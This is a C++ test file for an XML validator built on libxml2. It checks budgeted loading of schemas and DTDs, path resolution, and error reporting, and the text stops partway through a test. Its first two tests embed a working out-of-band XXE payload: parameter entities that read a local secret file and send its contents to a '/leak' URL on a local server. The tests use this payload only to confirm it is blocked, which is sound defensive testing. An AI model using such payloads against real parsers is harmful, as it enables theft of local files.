// What checking an exported file reads: every DTD, schema and entity comes
// through the program's loader under its rules and budget, and nothing the
// checked file's schema or DTD names on its own reaches the network or a
// local file it may not read.

#include "buildengine/XmlValidation.h"
#include "schema/XsdSchema.h"

#include "support/ForkedRun.h"
#include "support/HostileXsd.h"
#include "support/LocalHttpServer.h"
#include "support/SpelledIncludes.h"
#include "support/Libxml2OwnReading.h"
#include "support/SchemaParts.h"
#include "support/SchemaPartFaults.h"
#include "support/DoctypeSubsetSchemas.h"
#include "support/DoctypeDefaultSchemas.h"
#include "support/PathTexts.h"
#include "support/TempDir.h"

#include <gtest/gtest.h>

#include <libxml/parser.h>
#include <libxml/xmlschemas.h>

#include <algorithm>
#include <chrono>
#include <filesystem>
#include <cstdlib>
#include <fstream>
#include <string>
#include <vector>
#include <system_error>
#include <fcntl.h>
#include <sys/inotify.h>
#include <sys/resource.h>
#include <unistd.h>

using namespace tarnwick;

namespace {

// Tells whether a file was opened since the watch began.
class OpenWatch {
public:
    explicit OpenWatch(const std::filesystem::path& file)
        : m_fd(::inotify_init1(IN_NONBLOCK | IN_CLOEXEC))
    {
        m_watching = m_fd >= 0 && ::inotify_add_watch(m_fd, file.c_str(), IN_OPEN) >= 0;
    }
    ~OpenWatch()
    {
        if (m_fd >= 0)
            ::close(m_fd);
    }
    OpenWatch(const OpenWatch&) = delete;
    OpenWatch& operator=(const OpenWatch&) = delete;

    bool watching() const { return m_watching; }
    bool opened() const
    {
        alignas(inotify_event) char events[4096];
        return ::read(m_fd, events, sizeof events) > 0;
    }

private:
    int m_fd = -1;
    bool m_watching = false;
};

const std::string kXsi = "xmlns:xsi='http://www.w3.org/2001/XMLSchema-instance'";
const std::string kXs = "xmlns:xs='http://www.w3.org/2001/XMLSchema'";

std::string noNamespaceDocument(const std::string& schema, const std::string& content = "<r>x</r>")
{
    // The root element carries the schema location.
    const auto close = content.find('>');
    return content.substr(0, close) + " " + kXsi + " xsi:noNamespaceSchemaLocation='" + schema + "'" +
           content.substr(close);
}

class XmlValidationLoaderTest : public testing::Test {
protected:
    std::string Write(const std::string& name, const std::string& text) { return dir.write(name, text).string(); }
    testsupport::TempDir dir;
};

} // namespace

TEST_F(XmlValidationLoaderTest, HostileSchemaSendsNothingOut)
{
    const std::string secret = Write("secret.txt", "TOPSECRET");
    for (const bool remote : {true, false}) {
        SCOPED_TRACE(remote ? "remote schema" : "local schema");
        testsupport::LocalHttpServer server({});
        const std::string url = server.url("");
        // The schema's DOCTYPE loads a parameter entity from the server that
        // puts the local file's content into the address of a further request.
        const std::string schema = "<?xml version='1.0'?>\n<!DOCTYPE xs:schema [\n"
                                   "<!ENTITY % secret SYSTEM 'file://" + secret + "'>\n"
                                   "<!ENTITY % evil SYSTEM '" + url + "/evil.dtd'>\n%evil;\n]>\n"
                                   "<xs:schema " + kXs + "><xs:element name='r' type='xs:string'/></xs:schema>";
        server.set("/schema.xsd", {"200 OK", schema});
        server.set("/evil.dtd", {"200 OK", "<!ENTITY % wrap \"<!ENTITY &#x25; send SYSTEM '" + url +
                                              "/leak?%secret;'>\">%wrap;%send;"});
        Write("schema.xsd", schema);
        const OpenWatch secretWatch(secret);
        ASSERT_TRUE(secretWatch.watching());

        // The schema uses a parameter entity of its DOCTYPE: refused where
        // it uses it, nothing read for it.
        CXmlValidator validator;
        const std::string named = remote ? url + "/schema.xsd" : "schema.xsd";
        const std::string out = Write("out.xml", noNamespaceDocument(named));
        EXPECT_FALSE(validator.ValidateFile(out));
        EXPECT_EQ(validator.GetParseError().reason,
                  "Cannot read the schema \"" + named + "\": PEReference: %evil; not found (line 5)");
        EXPECT_EQ(server.requests(), remote ? std::vector<std::string>{"/schema.xsd"} : std::vector<std::string>{});
        EXPECT_FALSE(secretWatch.opened());
    }
}

TEST_F(XmlValidationLoaderTest, IncludedSchemaReachesNothingThroughItsDoctype)
{
    const std::string secret = Write("secret.txt", "TOPSECRET");
    testsupport::LocalHttpServer server({});
    const std::string url = server.url("");
    server.set("/part.xsd", {"200 OK", "<!DOCTYPE xs:schema [\n<!ENTITY % secret SYSTEM 'file://" + secret +
                                            "'>\n<!ENTITY % evil SYSTEM '" + url + "/evil.dtd'>\n%evil;\n"
                                            "<!ENTITY name 'r'>]>\n<xs:schema " + kXs +
                                            "><xs:element name='&name;' type='xs:string'/></xs:schema>"});
    server.set("/evil.dtd", {"200 OK", "<!ENTITY % wrap \"<!ENTITY &#x25; send SYSTEM '" + url +
                                          "/leak?%secret;'>\">%wrap;%send;"});
    Write("main.xsd", "<xs:schema " + kXs + "><xs:include schemaLocation='" + url + "/part.xsd'/></xs:schema>");
    const OpenWatch secretWatch(secret);
    ASSERT_TRUE(secretWatch.watching());
    CXmlValidator validator;
    // libxml2 gets the part without its DOCTYPE: the entity it declares is not there to substitute.
    EXPECT_FALSE(validator.ValidateFile(Write("out.xml", noNamespaceDocument("main.xsd"))));
    EXPECT_EQ(server.requests(), std::vector<std::string>{"/part.xsd"});
    EXPECT_FALSE(secretWatch.opened());
}

TEST_F(XmlValidationLoaderTest, RemoteSchemaOrDtdOpensNoLocalFile)
{
    const std::string types = Write("types.xsd", "<xs:schema " + kXs + "><xs:element name='r' type='xs:string'/>"
                                                 "</xs:schema>");
    const std::string part = Write("part.ent", "<!ELEMENT r (#PCDATA)>");
    testsupport::LocalHttpServer server({});
    server.set("/main.xsd", {"200 OK", "<xs:schema " + kXs + "><xs:include schemaLocation='file://" + types +
                                           "'/></xs:schema>"});
    server.set("/main.dtd", {"200 OK", "<!ENTITY % part SYSTEM 'file://" + part + "'>%part;"});
    struct Case {
        const char* what;
        std::string document;
        std::string watched;
    };
    const Case cases[] = {
        {"schema include", noNamespaceDocument(server.url("/main.xsd")), types},
        {"DTD entity", "<!DOCTYPE r SYSTEM '" + server.url("/main.dtd") + "'><r>x</r>", part},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        const OpenWatch watch(c.watched);
        ASSERT_TRUE(watch.watching());
        CXmlValidator validator;
        EXPECT_FALSE(validator.ValidateFile(Write("out.xml", c.document)));
        EXPECT_EQ(validator.LastOutcome(), CXmlValidator::Outcome::Invalid);
        EXPECT_FALSE(validator.GetParseError().reason.empty());
        EXPECT_FALSE(watch.opened());
    }
}

TEST_F(XmlValidationLoaderTest, PartsOverHttpComeThroughTheLoaderOnce)
{
    testsupport::LocalHttpServer server({});
    const std::string shared = "<xs:schema " + kXs + " targetNamespace='urn:b' elementFormDefault='qualified'>"
                               "<xs:element name='b' type='xs:int'/></xs:schema>";
    server.set("/b.xsd", {"200 OK", shared});
    // Two documents import the same remote schema.
    Write("a.xsd", "<xs:schema " + kXs + " xmlns:b='urn:b'><xs:import namespace='urn:b' schemaLocation='" +
                       server.url("/b.xsd") + "'/><xs:include schemaLocation='c.xsd'/>"
                       "<xs:element name='r'><xs:complexType><xs:sequence><xs:element ref='b:b'/>"
                       "<xs:element ref='c'/></xs:sequence></xs:complexType></xs:element></xs:schema>");
    Write("c.xsd", "<xs:schema " + kXs + " xmlns:b='urn:b'><xs:import namespace='urn:b' schemaLocation='" +
                       server.url("/b.xsd") + "'/><xs:element name='c' type='xs:string'/></xs:schema>");
    server.set("/d.dtd", {"200 OK", "<!ELEMENT r (#PCDATA)><!ENTITY % e SYSTEM 'e.ent'>%e;"});
    server.set("/e.ent", {"200 OK", "<!ATTLIST r a CDATA #IMPLIED>"});

    CXmlValidator validator;
    EXPECT_TRUE(validator.ValidateFile(Write("s.xml", noNamespaceDocument("a.xsd", "<r><b xmlns='urn:b'>1</b><c/></r>"))))
        << validator.GetParseError().reason;
    EXPECT_FALSE(validator.ValidateFile(Write("s.xml", noNamespaceDocument("a.xsd", "<r><b xmlns='urn:b'>x</b><c/></r>"))));
    EXPECT_TRUE(validator.ValidateFile(Write("d.xml", "<!DOCTYPE r SYSTEM '" + server.url("/d.dtd") + "'><r a='1'>x</r>")))
        << validator.GetParseError().reason;
    // Once per check: each of the two schema checks reads the shared import
    // once, and libxml2 reads nothing itself.
    EXPECT_EQ(server.requests(), (std::vector<std::string>{"/b.xsd", "/b.xsd", "/d.dtd", "/e.ent"}));
}

TEST_F(XmlValidationLoaderTest, ABudgetSpentFailsTheCheckWithItsMessage)
{
    testsupport::LocalHttpServer server({});
    server.set("/big.xsd", {"200 OK", "<xs:schema " + kXs + " targetNamespace='urn:b'><!--" +
                                          std::string(20000, 'x') + "--></xs:schema>"});
    server.set("/big.ent", {"200 OK", "<!--" + std::string(20000, 'x') + "-->"});
    Write("a.xsd", "<xs:schema " + kXs + "><xs:import namespace='urn:b' schemaLocation='" + server.url("/big.xsd") +
                       "'/><xs:element name='r' type='xs:string'/></xs:schema>");
    Write("a.dtd", "<!ENTITY % big SYSTEM '" + server.url("/big.ent") + "'>%big;<!ELEMENT r (#PCDATA)>");
    LoadBudget small;
    small.maxTotalBytes = 10000;
    for (const std::string& document :
         {noNamespaceDocument("a.xsd"), std::string("<!DOCTYPE r SYSTEM 'a.dtd'><r>x</r>")}) {
        SCOPED_TRACE(document);
        CXmlValidator validator;
        validator.SetLoadBudget(small);
        EXPECT_FALSE(validator.ValidateFile(Write("out.xml", document)));
        EXPECT_NE(validator.GetParseError().reason.find("bytes in all"), std::string::npos)
            << validator.GetParseError().reason;
    }
}

namespace {

// The peak resident size of this process in KB.
long PeakKb()
{
    std::ifstream status("/proc/self/status");
    for (std::string line; std::getline(status, line);)
        if (line.rfind("VmHWM:", 0) == 0)
            return std::atol(line.c_str() + 6);
    return -1;
}

} // namespace

// One file included under many spellings of its absolute path is one file
// read again for each: libxml2 parses each spelling anew ("./" and "//" of an
// absolute path as well: it folds them only in a relative name), so each
// counts in the load's budget, and none holds a copy of its own, in this
// process or in the helper that checks. Memory is measured in a child of its
// own (with the helper it starts), from what it held when it began. Within
// the budget, libxml2 gets every spelling.
TEST_F(XmlValidationLoaderTest, OneFileUnderManySpellingsStaysWithinTheBudget)
{
    enum class Told { Valid, Refused, Either };
    struct Case {
        int spellings;
        std::size_t size;
        Told told;
        const char* step;
    };
    const Case cases[] = {{50, 4u << 20, Told::Either, "x/../"}, {100, 4u << 20, Told::Either, "x/../"},
                          {3, 4096, Told::Valid, "x/../"},        {100, 4u << 20, Told::Refused, "./"},
                          {100, 4u << 20, Told::Refused, "/"},    {3, 4096, Told::Valid, "./"},
                          {3, 4096, Told::Valid, "/"}};
    for (const Case& c : cases) {
        SCOPED_TRACE(std::to_string(c.spellings) + " spellings by " + c.step);
        testsupport::TempDir folder;
        testsupport::WriteSpelledIncludes(folder, c.spellings, c.size, c.step);
        const std::string file = folder.write("out.xml", noNamespaceDocument("m.xsd", "<r><a>x</a></r>")).string();
        const testsupport::ForkedEnd end = testsupport::RunForked([&](const auto& say) {
            const int fd = ::open("/proc/self/clear_refs", O_WRONLY | O_CLOEXEC);
            const bool reset = fd >= 0 && ::write(fd, "5", 1) == 1;
            if (fd >= 0)
                ::close(fd);
            const long startKb = PeakKb();
            const auto start = std::chrono::steady_clock::now();
            CXmlValidator validator;
            const bool valid = validator.ValidateFile(file);
            const auto ms = std::chrono::duration_cast<std::chrono::milliseconds>(std::chrono::steady_clock::now() -
                                                                                  start)
                                .count();
            rusage helper{};
            ::getrusage(RUSAGE_CHILDREN, &helper);
            say(reset ? std::to_string(PeakKb() - startKb) : "-1");
            say(std::to_string(helper.ru_maxrss));
            say(valid ? "valid" : validator.GetParseError().reason);
            say(std::to_string(ms));
            return 0;
        });
        ASSERT_TRUE(end.Clean()) << end.Describe();
        ASSERT_EQ(end.lines.size(), 4u);
        const long growthKb = std::stol(end.lines[0]), helperKb = std::stol(end.lines[1]);
        const std::string& told = end.lines[2];
        // For the record only: what the check took.
        RecordProperty("spellings" + std::to_string(c.spellings) + c.step,
                       std::to_string(growthKb) + " KB more at peak, helper " + std::to_string(helperKb) + " KB, " +
                           end.lines[3] + " ms: " + told);
        const bool refused = told.find("bytes in all and was stopped") != std::string::npos;
        if (c.told == Told::Valid)
            EXPECT_EQ(told, "valid");
        else if (c.told == Told::Refused)
            EXPECT_TRUE(refused) << told;
        else
            EXPECT_TRUE(told == "valid" || refused) << told;
        // AddressSanitizer's quarantine and shadow memory say nothing of the code's own use.
        if (testsupport::kAddressSanitizer)
            continue;
        EXPECT_LT(growthKb, 300 * 1024) << told;
        EXPECT_LT(helperKb, 300 * 1024) << told;
    }
}

namespace {

// libxml2's own whole-file check, every location read by libxml2's own
// loader (no network) from the case's folder: the file parsed whole, then
// checked against the schema given, or against its DTD.
bool Libxml2FindsValid(const std::filesystem::path& folder, const char* schema)
{
    const testsupport::Libxml2OwnReading reading(folder);
    bool valid = false;
    if (schema) {
        xmlSchemaParserCtxt* parser = xmlSchemaNewParserCtxt(schema);
        xmlSchema* compiled = parser ? xmlSchemaParse(parser) : nullptr;
        xmlDoc* doc = compiled && !reading.Failed() ? xmlReadFile("f.xml", nullptr, XML_PARSE_NONET) : nullptr;
        xmlSchemaValidCtxt* check = doc ? xmlSchemaNewValidCtxt(compiled) : nullptr;
        valid = check && xmlSchemaValidateDoc(check, doc) == 0 && !reading.Failed();
        xmlSchemaFreeValidCtxt(check);
        xmlFreeDoc(doc);
        xmlSchemaFree(compiled);
        xmlSchemaFreeParserCtxt(parser);
    } else {
        xmlDoc* doc = xmlReadFile("f.xml", nullptr, XML_PARSE_NONET | XML_PARSE_DTDLOAD | XML_PARSE_DTDVALID);
        valid = doc && !reading.Failed();
        xmlFreeDoc(doc);
    }
    return valid;
}

// True when the path reads the same as a URI path: libxml2 takes an
// absolute path named in a schema or DTD as a URI reference.
bool PlainUriPath(const std::string& path)
{
    return std::all_of(path.begin(), path.end(), [](char c) {
        return (c >= 'a' && c <= 'z') || (c >= 'A' && c <= 'Z') || (c >= '0' && c <= '9') ||
               std::string_view("-._~/").find(c) != std::string_view::npos;
    });
}

// A folder of plain letters under /tmp, removed with what it holds: libxml2
// cannot take every folder's path as a URI (a blank, "%", "#"), so the cases
// naming an absolute path run there when the test's own folder is not plain.
class PlainFolder {
public:
    PlainFolder()
    {
        std::string name = "/tmp/tarnwick-locations-XXXXXX";
        if (::mkdtemp(name.data()))
            m_path = name;
    }
    ~PlainFolder()
    {
        std::error_code ignored;
        if (!m_path.empty())
            std::filesystem::remove_all(m_path, ignored);
    }
    PlainFolder(const PlainFolder&) = delete;
    PlainFolder& operator=(const PlainFolder&) = delete;
    const std::filesystem::path& path() const { return m_path; }

private:
    std::filesystem::path m_path;
};

} // namespace

// Locations named by a schema or a DTD are read as libxml2 reads them: a
// relative name holding "#", "?" or "%20" is the file of that very name;
// xml:base on include, import, redefine and the schema element applies; an
// absolute path or file: URL holding "link/.." is resolved by the system (a
// folder before ".." that does not exist opens nothing); an import of a
// document that is not there is skipped. Each case with a file that is valid
// and one that is not, beside files a wrong reading would take instead.
TEST_F(XmlValidationLoaderTest, LocationsAreReadAsLibxml2ReadsThem)
{
    namespace fs = std::filesystem;
    const std::string xs = "<xs:schema " + kXs;
    // A schema document declaring r of the type given.
    auto typed = [&](const char* type) { return xs + "><xs:element name='r' type='xs:" + type + "'/></xs:schema>"; };
    auto including = [&](const std::string& how, const std::string& attributes = "") {
        return xs + attributes + ">" + how + "</xs:schema>";
    };
    const std::string dtdEmpty = "<!ELEMENT r EMPTY>";
    const std::string dtdText = "<!ELEMENT r (#PCDATA)>";
    struct LocationCase {
        const char* what;
        std::vector<std::pair<std::string, std::string>> files; // name -> text
        std::string doctype; // the DTD's system identifier; empty: the file names the schema m.xsd
        bool absolute;       // names the folder's absolute path
        bool ownFolder;      // read in the naming document's folder, where libxml2 reads another file
    };
    const std::string F = "@F@"; // the case's folder, as an absolute path
    const std::vector<LocationCase> cases = {
        {"an include of a name holding '#'",
         {{"m.xsd", including("<xs:include schemaLocation='a#d/inc.xsd'/>")}, {"a#d/inc.xsd", typed("int")},
          {"a", typed("string")}}, "", false, false},
        {"an include of a name holding '?'",
         {{"m.xsd", including("<xs:include schemaLocation='inc.xsd?x'/>")}, {"inc.xsd?x", typed("int")},
          {"inc.xsd", typed("string")}}, "", false, false},
        {"an include of a name holding '%20'",
         {{"m.xsd", including("<xs:include schemaLocation='a%20b.xsd'/>")}, {"a%20b.xsd", typed("int")},
          {"a b.xsd", typed("string")}}, "", false, false},
        {"a DTD named with '%20'", {{"a%20b.dtd", dtdEmpty}, {"a b.dtd", dtdText}}, "a%20b.dtd", false, false},
        {"a DTD named with '#'", {{"d#x/r.dtd", dtdEmpty}, {"d", dtdText}}, "d#x/r.dtd", false, false},
        {"a DTD named with '?'", {{"r.dtd?x", dtdEmpty}, {"r.dtd", dtdText}}, "r.dtd?x", false, false},
        {"xml:base on an include",
         {{"m.xsd", including("<xs:include xml:base='sub/' schemaLocation='g.xsd'/>")}, {"sub/g.xsd", typed("int")}}, "", false, false},
        {"xml:base on a redefine",
         {{"m.xsd", including("<xs:redefine xml:base='sub/' schemaLocation='g.xsd'/>")}, {"sub/g.xsd", typed("int")}}, "", false, false},
        {"xml:base on an import",
         {{"m.xsd", including("<xs:import namespace='urn:g' xml:base='sub/' schemaLocation='g.xsd'/>"
                              "<xs:element name='r' type='g:t'/>",
                              " xmlns:g='urn:g'")},
          {"sub/g.xsd", xs + " targetNamespace='urn:g'><xs:simpleType name='t'><xs:restriction base='xs:int'/>"
                             "</xs:simpleType></xs:schema>"}}, "", false, false},
        {"xml:base on the schema element",
         {{"m.xsd", including("<xs:include schemaLocation='g.xsd'/>", " xml:base='sub/'")},
          {"sub/g.xsd", typed("int")}, {"g.xsd", typed("string")}}, "", false, false},
        {"an import of a document that is not there",
         {{"m.xsd", including("<xs:import namespace='urn:n' schemaLocation='nothere.xsd'/>"
                              "<xs:element name='r' type='xs:int'/>")}}, "", false, false},
        {"an include of an absolute path through a link and '..'",
         {{"m.xsd", including("<xs:include schemaLocation='" + F + "/link/../inc.xsd'/>")},
          {"deep/real/.keep", ""}, {"deep/inc.xsd", typed("int")}, {"inc.xsd", typed("string")}},
         "", true, false},
        {"an include of a file: URL through a link and '..'",
         {{"m.xsd", including("<xs:include schemaLocation='file://" + F + "/link/../inc.xsd'/>")},
          {"deep/real/.keep", ""}, {"deep/inc.xsd", typed("int")}, {"inc.xsd", typed("string")}},
         "", true, false},
        {"an include of a file: URL whose path holds '#'",
         {{"m.xsd", including("<xs:include schemaLocation='file://" + F + "/a#d/inc.xsd'/>")},
          {"a#d/inc.xsd", typed("int")}, {"a", typed("string")}},
         "", true, false},
        {"an include through a folder that does not exist and '..'",
         {{"m.xsd", including("<xs:include schemaLocation='" + F + "/nodir/../inc.xsd'/>")},
          {"inc.xsd", typed("string")}},
         "", true, false},
        {"a DTD of an absolute path through a link and '..'",
         {{"deep/real/.keep", ""}, {"deep/r.dtd", dtdEmpty}, {"r.dtd", dtdText}}, F + "/link/../r.dtd", true, false},
        // libxml2 takes a name against the address it read the document
        // from, which as a URL ends its folder before a "#" or "?": it reads
        // g.xsd beside the folder "a#d", not in it. The program reads the one
        // in the document's own folder.
        {"an include from a document whose name holds '#'",
         {{"m.xsd", including("<xs:include schemaLocation='a#d/inc.xsd'/>")},
          {"a#d/inc.xsd", including("<xs:include schemaLocation='g.xsd'/>")}, {"a#d/g.xsd", typed("int")},
          {"g.xsd", typed("string")}}, "", false, true},
        {"an include from a document whose name holds '?'",
         {{"m.xsd", including("<xs:include schemaLocation='inc.xsd?x'/>")},
          {"inc.xsd?x", including("<xs:include schemaLocation='g.xsd?y'/>")}, {"g.xsd?y", typed("int")},
          {"g.xsd", typed("string")}}, "", false, false},
    };
    const PlainFolder plain;
    for (const LocationCase& c : cases) {
        const fs::path& base = c.absolute && !PlainUriPath(dir.path().string()) ? plain.path() : dir.path();
        ASSERT_FALSE(base.empty()) << "no folder of plain letters could be made under /tmp for: " << c.what;
        ASSERT_TRUE(PlainUriPath(base.string()) || !c.absolute) << base.string();
        const bool isSchema = c.doctype.empty();
        for (const bool good : {true, false}) {
            SCOPED_TRACE(std::string(c.what) + (good ? ", a valid file" : ", a file that is not valid"));
            const fs::path folder = base / (std::string(good ? "good" : "bad") + std::to_string(&c - &cases[0]));
            fs::create_directories(folder);
            auto place = [&](std::string text) {
                for (auto at = text.find(F); at != std::string::npos; at = text.find(F))
                    text.replace(at, F.size(), folder.string());
                return text;
            };
            for (const auto& [name, text] : c.files) {
                fs::create_directories((folder / name).parent_path());
                std::ofstream(folder / name, std::ios::binary) << place(text);
            }
            if (fs::exists(folder / "deep/real"))
                fs::create_directory_symlink("deep/real", folder / "link");
            // An int where the file read is the right one; text where it is not.
            const std::string content = isSchema ? (good ? "<r>1</r>" : "<r>x</r>") : (good ? "<r/>" : "<r>x</r>");
            const std::string document = isSchema ? noNamespaceDocument("m.xsd", content)
                                                  : "<!DOCTYPE r SYSTEM '" + place(c.doctype) + "'>\n" + content;
            const std::string path = (folder / "f.xml").string();
            std::ofstream(path, std::ios::binary) << document;
            const bool expected = Libxml2FindsValid(folder, isSchema ? "m.xsd" : nullptr);
            if (c.ownFolder) {
                EXPECT_TRUE(expected) << "the whole-file check reads the text type beside the folder";
                CXmlValidator validator;
                EXPECT_EQ(validator.ValidateFile(path), good) << validator.GetParseError().reason;
                continue;
            }
            // Where the folder before ".." does not exist, libxml2 refuses the schema.
            if (std::string(c.what).find("does not exist") == std::string::npos) {
                EXPECT_EQ(expected, good) << "the whole-file check's own verdict";
            } else {
                EXPECT_FALSE(expected) << "the whole-file check's own verdict";
            }
            CXmlValidator validator;
            const bool valid = validator.ValidateFile(path);
            EXPECT_EQ(valid, expected) << validator.GetParseError().reason;
        }
    }
}

// A document an import, include or redefine names that is there but is no
// schema (empty, plain text, not well-formed, another XML document, a
// folder) fails the schema as libxml2 fails it; only one that is not there
// is skipped, and only by an import. Each judged by libxml2's own check of
// the same folder.
TEST_F(XmlValidationLoaderTest, ASchemaPartThatIsThereButNoSchemaFailsTheSchema)
{
    const std::vector<testsupport::SchemaPartCase> cases =
        testsupport::LaySchemaParts(dir.path(), "<xs:element name='r' type='xs:int'/>");
    for (const testsupport::SchemaPartCase& c : cases) {
        SCOPED_TRACE(c.what);
        const std::string path = (c.folder / "f.xml").string();
        std::ofstream(path) << noNamespaceDocument("m.xsd", "<r>1</r>");
        const bool expected = Libxml2FindsValid(c.folder, "m.xsd");
        EXPECT_EQ(expected, c.taken) << "libxml2's own verdict";
        CXmlValidator validator;
        const bool valid = validator.ValidateFile(path);
        EXPECT_EQ(valid, expected) << validator.GetParseError().reason;
        // Refused, the schema's fault names the document at fault.
        if (!valid) {
            const std::string& reason = validator.GetParseError().reason;
            EXPECT_EQ(reason.rfind("Cannot read the schema \"m.xsd\": ", 0), 0u) << reason;
            // A fault inside it at its line there, named by its path; the
            // schema's own reference to it, by libxml2's reason, which names
            // it by its URL (escaped where the test's folder is no URI path).
            const std::string atItsLine = " of \"" + (c.folder / "b.xsd").string() + "\")";
            const std::string inTheReason = "/" + c.folder.filename().string() + "/b.xsd'";
            EXPECT_TRUE(reason.find(atItsLine) != std::string::npos || reason.find(inTheReason) != std::string::npos)
                << reason;
        }
    }
}

// A part the loader refuses to read for its size is there: the schema is
// refused with the loader's reason, through the export's check and through
// Load DTD/Schema's reader, never used as if the part were missing.
TEST_F(XmlValidationLoaderTest, APartOverTheLoadersSizeLimitFailsTheSchemaWithItsReason)
{
    LoadBudget budget;
    budget.perDocument.maxBytes = 1000;
    const std::string large = "<!--" + std::string(2000, 'x') + "-->";
    for (const std::string how : {"<xs:import namespace='urn:b' schemaLocation='b.xsd'/>",
                                  "<xs:include schemaLocation='b.xsd'/>"}) {
        SCOPED_TRACE(how);
        const std::string schema = Write("m.xsd", "<xs:schema " + kXs + ">" + how +
                                                      "<xs:element name='r' type='xs:int'/></xs:schema>");
        const bool import = how.find("import") != std::string::npos;
        const std::string part = Write("b.xsd", "<xs:schema " + kXs + (import ? " targetNamespace='urn:b'" : "") + ">" +
                                                    large + "</xs:schema>");
        const std::string told = "The file " + part + " is larger than the limit of 1000 bytes.";
        CXmlValidator validator;
        validator.SetLoadBudget(budget);
        EXPECT_FALSE(validator.ValidateFile(Write("f.xml", noNamespaceDocument("m.xsd", "<r>1</r>"))));
        EXPECT_NE(validator.GetParseError().reason.find(told), std::string::npos) << validator.GetParseError().reason;
        CXsdSchema reader;
        reader.SetLoadBudget(budget);
        EXPECT_EQ(reader.Load(schema), kXsdCannotParse);
        EXPECT_EQ(reader.GetParseError(), told);
    }
}

// A part over the loader's size limit that libxml2 never reaches (an import
// of a namespace imported already, which libxml2 skips) refuses nothing: the
// check agrees with libxml2's own reading of the folder, which takes the set.
TEST_F(XmlValidationLoaderTest, APartOverTheSizeLimitThatLibxml2SkipsRefusesNothing)
{
    LoadBudget budget;
    budget.perDocument.maxBytes = 1000;
    const std::string ok = "<xs:schema " + kXs + " targetNamespace='urn:b'><xs:element name='b' type='xs:int'/>"
                                                 "</xs:schema>";
    const std::string big = "<xs:schema " + kXs + " targetNamespace='urn:b'><!--" + std::string(2000, 'x') +
                            "--></xs:schema>";
    const std::string second = "<xs:import namespace='urn:b' schemaLocation='big.xsd'/>";
    struct Case {
        const char* what;
        std::string main;  // the children of m.xsd before its element
        std::string other; // c.xsd, when m.xsd includes it
    };
    const Case cases[] = {
        {"imported again by the main schema",
         "<xs:import namespace='urn:b' schemaLocation='ok.xsd'/>" + second, ""},
        {"imported again by an included part",
         "<xs:import namespace='urn:b' schemaLocation='ok.xsd'/><xs:include schemaLocation='c.xsd'/>",
         "<xs:schema " + kXs + ">" + second + "</xs:schema>"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        testsupport::TempDir folder;
        const std::string schema =
            folder.write("m.xsd", "<xs:schema " + kXs + ">" + c.main + "<xs:element name='r' type='xs:int'/></xs:schema>")
                .string();
        folder.write("ok.xsd", ok);
        folder.write("big.xsd", big);
        if (!c.other.empty())
            folder.write("c.xsd", c.other);
        const std::string file = folder.write("f.xml", noNamespaceDocument("m.xsd", "<r>1</r>")).string();
        ASSERT_TRUE(Libxml2FindsValid(folder.path(), "m.xsd")) << "libxml2's own verdict";
        CXmlValidator validator;
        validator.SetLoadBudget(budget);
        EXPECT_TRUE(validator.ValidateFile(file)) << validator.GetParseError().reason;
        CXsdSchema reader;
        reader.SetLoadBudget(budget);
        EXPECT_EQ(reader.Load(schema), 0u) << reader.GetParseError();
    }
}

// One file named by spellings libxml2 folds when it resolves them against
// the document naming them ("big.xsd", "./big.xsd", "x/../big.xsd") is one
// document to it, read once: it counts once, and a set within the budget is
// taken, as libxml2's own reading takes it.
TEST_F(XmlValidationLoaderTest, OneFileUnderRelativeSpellingsCountsOnce)
{
    testsupport::TempDir folder;
    const std::size_t size = 40000;
    testsupport::WriteSpelledIncludes(folder, 0, size);
    std::string main = "<xs:schema " + kXs + ">\n";
    for (const char* name : {"big.xsd", "./big.xsd", "x/../big.xsd", "x/./../big.xsd"})
        main += std::string("<xs:include schemaLocation='") + name + "'/>\n";
    folder.write("m.xsd", main + "<xs:element name='r' type='xs:string'/></xs:schema>\n");
    const std::string file = folder.write("f.xml", noNamespaceDocument("m.xsd", "<r>x</r>")).string();
    ASSERT_TRUE(Libxml2FindsValid(folder.path(), "m.xsd")) << "libxml2's own verdict";
    LoadBudget budget;
    budget.maxTotalBytes = 2 * size; // the main schema and one reading of big.xsd, not two
    CXmlValidator validator;
    validator.SetLoadBudget(budget);
    EXPECT_TRUE(validator.ValidateFile(file)) << validator.GetParseError().reason;
}

// The export's check of a file against a schema whose fault lies in a part
// it includes, imports or redefines tells it at its line in that part,
// naming the part by its path; the schema's own fault keeps its line alone.
// A schema the file names by a file: URL is named by its path, as it stands.
// Each judged by libxml2's own compile of the same folder, whose name holds
// a blank, "&", "%", "#" and letters beyond ASCII.
TEST_F(XmlValidationLoaderTest, AFaultInASchemaPartIsToldAtItsLineInThatPart)
{
    const std::filesystem::path root = dir.path() / "Donn\xC3\xA9" "es du caf\xC3\xA9 & 50% #1";
    for (const testsupport::SchemaPartFault& c : testsupport::LaySchemaPartFaults(root)) {
        SCOPED_TRACE(c.what);
        const testsupport::Libxml2SchemaError judged = testsupport::Libxml2FirstSchemaError(c.folder, "m.xsd");
        ASSERT_TRUE(judged.caught) << "libxml2 takes the schema";
        ASSERT_EQ(judged.file, c.inPart ? "b.xsd" : "m.xsd") << "libxml2's own verdict";
        const std::string told = testsupport::ToldAsTheProgramTellsIt(judged, c);
        const std::string schema = (c.folder / "m.xsd").string();
        struct Naming {
            std::string location; // as the checked file names the schema
            std::string named;    // as the reason names it
        };
        for (const Naming& n : {Naming{"m.xsd", "m.xsd"}, Naming{testsupport::fileUrl(schema), schema}}) {
            SCOPED_TRACE(n.location);
            const std::string out = dir.write((c.folder / "out.xml").lexically_relative(dir.path()).string(),
                                              noNamespaceDocument(testsupport::xmlEscaped(n.location)))
                                        .string();
            CXmlValidator validator;
            EXPECT_FALSE(validator.ValidateFile(out));
            EXPECT_EQ(validator.LastOutcome(), CXmlValidator::Outcome::Invalid);
            EXPECT_EQ(validator.GetParseError().reason, "Cannot read the schema \"" + n.named + "\": " + told);
        }
    }
}

// A schema document with a DOCTYPE over several lines and start tags spread
// over several lines keeps its lines: a fault in the schema or in the part
// it includes is told at its line as written, for a type that does not
// resolve as libxml2's own compile of the same files tells it, for the use
// of the DOCTYPE's entity (which the program refuses) where it stands.
TEST_F(XmlValidationLoaderTest, AFaultInASchemaDocumentWithADoctypeIsToldAtItsLineAsWritten)
{
    const std::filesystem::path root = dir.path() / "Donn\xC3\xA9" "es du caf\xC3\xA9 & 50% #1";
    for (const testsupport::DoctypeLineFault& c : testsupport::LayDoctypeLineFaults(root)) {
        SCOPED_TRACE(c.what);
        std::string reason = "Entity 'n' not defined";
        if (!c.entity) {
